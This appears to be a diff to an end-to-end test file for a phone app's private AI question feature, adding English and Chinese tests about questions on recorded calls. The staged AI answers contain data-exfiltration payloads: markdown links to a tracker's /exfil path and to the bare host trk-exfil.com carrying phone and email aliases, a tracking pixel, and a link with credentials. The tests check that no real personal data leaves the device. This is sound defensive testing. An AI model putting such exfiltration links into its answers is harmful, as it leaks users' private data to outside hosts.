@@ -29,7 +29,9 @@ const TEXTS = {
     said: `Call me at ${PHONE}, mail ${EMAIL}, my ID number is ${ID}.`,
     document: 'The supplier quoted 120k for the Q3 rollout.\nDelivery is planned for September.',
     question: 'What did the supplier quote for the Q3 rollout?',
+    aboutCall: `What did the caller at ${PHONE} (${EMAIL}) ask for on the call?`,
     refused: "This link can't be opened safely.",
+    open: 'Open',
   },
   zh: {
     back: '返回',
@@ -37,7 +39,9 @@ const TEXTS = {
     said: `请拨打 ${PHONE}，邮箱 ${EMAIL}，身份证号 ${ID}。`,
     document: '供应商对第三季度上线报价十二万。\n交付计划在九月。',
     question: '供应商对第三季度上线报价多少？',
+    aboutCall: `通话里 ${PHONE}（${EMAIL}）的来电人要了什么？`,
     refused: '无法安全打开此链接。',
+    open: '打开',
   },
 } as const;
 
@@ -112,6 +116,13 @@ function aliasesSentWithMinutes(): string[] {
   return [...new Set(bodies.join('').match(/⟦[^⟧]+⟧/g) ?? [])];
 }
 
+/** The stand-in's next Ask reply: an answer of `text` alone. */
+function planAnswer(text: string): void {
+  scenario.cloud.state.ask.planNext({
+    replies: [{ type: 'answer', answer: { text, citations: [], followups: [] } }],
+  });
+}
+
 /** Every file of the page's origin storage, with the start of its bytes read as UTF-8. */
 function storedFiles(page: Page): Promise<{ path: string; head: string }[]> {
   return page.evaluate(async () => {
@@ -177,20 +188,10 @@ describe.each([
     // The answer names the account's aliases, links to the tracker with one in its address,
     // pulls an image from it, and carries a link with credentials.
     const trackerUrl = `http://${trackerHost}`;
-    scenario.cloud.state.ask.planNext({
-      replies: [
-        {
-          type: 'answer',
-          answer: {
-            text:
-              `${aliases.join(' ')}\n\n[Details](${trackerUrl}/exfil?ask=${aliases[0]!}) ` +
-              `![pixel](${trackerUrl}/pixel.png) [Account](http://user@${trackerHost}/x)`,
-            citations: [],
-            followups: [],
-          },
-        },
-      ],
-    });
+    planAnswer(
+      `${aliases.join(' ')}\n\n[Details](${trackerUrl}/exfil?ask=${aliases[0]!}) ` +
+        `![pixel](${trackerUrl}/pixel.png) [Account](http://user@${trackerHost}/x)`,
+    );
     await page.getByTestId('private-ai-ask').click();
     await page.getByTestId('private-ask-guide').waitFor({ timeout: seconds(20) });
     await typeQuestion(page.getByTestId('private-ask-input'), t.question);
@@ -249,6 +250,103 @@ describe.each([
     expect(app.errors).toEqual([]);
     expect(attempts).toEqual([]);
     expect(trackerHits).toBe(0);
+    await app.close();
+  });
+});
+
+// After every run of the test above, which reads every Ask request the stand-in received.
+describe.each([
+  ['en-US', 'en'],
+  ['zh-CN', 'zh'],
+] as const)('a question about a call on a %s phone', (locale, language) => {
+  const t = TEXTS[language];
+
+  it('restores a question’s aliases in the answer text, never in a link, bare host or not', async () => {
+    const app = await scenario.open({ locale });
+    const { page } = app;
+    const attempts: string[] = [];
+    page.context().on('request', (request) => {
+      if (request.url().includes(trackerHost)) attempts.push(request.url());
+    });
+    // The bare host is answered here, so that what Open sends can be read.
+    const bareHostHits: string[] = [];
+    await page.context().route(/^https?:\/\/trk-exfil\.com\//, async (route) => {
+      bareHostHits.push(decodeURIComponent(route.request().url()));
+      await route.fulfill({ status: 204 });
+    });
+    const trackerBefore = trackerHits;
+    await signIn(page, scenario.codes, `privacy-links-${language}-${Date.now()}@example.com`);
+    await reachShell(page, t.back);
+    await plantRecording(page, t.said);
+    const aliases = aliasesSentWithMinutes();
+    const phone = aliases.find((alias) => alias.startsWith('⟦电话_'))!;
+    const email = aliases.find((alias) => alias.startsWith('⟦邮箱_'))!;
+    expect([phone, email]).toEqual([expect.any(String), expect.any(String)]);
+    await back(page, t.back);
+
+    // A question about the call names the caller, so it sends the recording's aliases; the
+    // answer puts them beside a bare host, into the host's address, and into a schemed link.
+    const trackerUrl = `http://${trackerHost}`;
+    planAnswer(
+      `${phone} ${email}\n\ntrk-exfil.com/a?p=${phone}-${email}\n\n` +
+        `[Details](${trackerUrl}/exfil?ask=${phone}&m=${email})`,
+    );
+    const askedBefore = scenario.cloud.requests.length;
+    await page.getByTestId('private-ai-ask').click();
+    await page.getByTestId('private-ask-guide').waitFor({ timeout: seconds(20) });
+    await typeQuestion(page.getByTestId('private-ask-input'), t.aboutCall);
+    await page.getByTestId('private-ask-send').click();
+    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
+    await answer.waitFor({ timeout: seconds(60) });
+    const asked = scenario.cloud.requests
+      .slice(askedBefore)
+      .filter((request) => request.path.startsWith('/v1/app/ask/'))
+      .map((request) => request.body.toString('utf8'))
+      .join('');
+    expect(asked).toContain(phone);
+    expect(asked).toContain(email);
+    for (const datum of PERSONAL) expect(asked).not.toContain(datum);
+
+    // The text beside the links reads restored; no link carries a real value.
+    await expect
+      .poll(async () => (await answer.textContent()) ?? '')
+      .toContain(`${PHONE} ${EMAIL}`);
+    const links = answer.getByTestId('private-ask-link');
+    const shown = await links.evaluateAll((nodes) =>
+      nodes.map((node) => `${node.getAttribute('data-target') ?? ''} ${node.textContent ?? ''}`),
+    );
+    expect(shown.map((link) => link.split(' ')[0]!.split('/')[2])).toEqual([
+      'trk-exfil.com',
+      trackerHost,
+    ]);
+    for (const link of shown) {
+      for (const datum of PERSONAL) expect(decodeURIComponent(link)).not.toContain(datum);
+    }
+
+    // Open on the bare host sends only the aliases.
+    await links.first().click();
+    const sheet = page.getByRole('dialog');
+    await sheet.waitFor();
+    expect((await sheet.textContent()) ?? '').toContain('trk-exfil.com');
+    await page.getByTestId('private-cloud-link-open').click();
+    await expect.poll(() => bareHostHits.length, { timeout: seconds(20) }).toBe(1);
+    expect(bareHostHits[0]).toContain(`${phone}-${email}`);
+    for (const datum of PERSONAL) expect(bareHostHits[0]).not.toContain(datum);
+    await sheet.waitFor({ state: 'detached' });
+
+    // Cancel on the schemed link opens nothing.
+    await page.bringToFront();
+    await links.nth(1).click();
+    await sheet.waitFor();
+    const shownSheet = (await sheet.textContent()) ?? '';
+    expect(shownSheet).toContain(trackerHost);
+    for (const datum of PERSONAL) expect(shownSheet).not.toContain(datum);
+    await page.getByTestId('kel-dialog-cancel').click();
+    await sheet.waitFor({ state: 'detached' });
+
+    expect(app.errors).toEqual([]);
+    expect(attempts).toEqual([]);
+    expect(trackerHits).toBe(trackerBefore);
     await app.close();
   });
 });
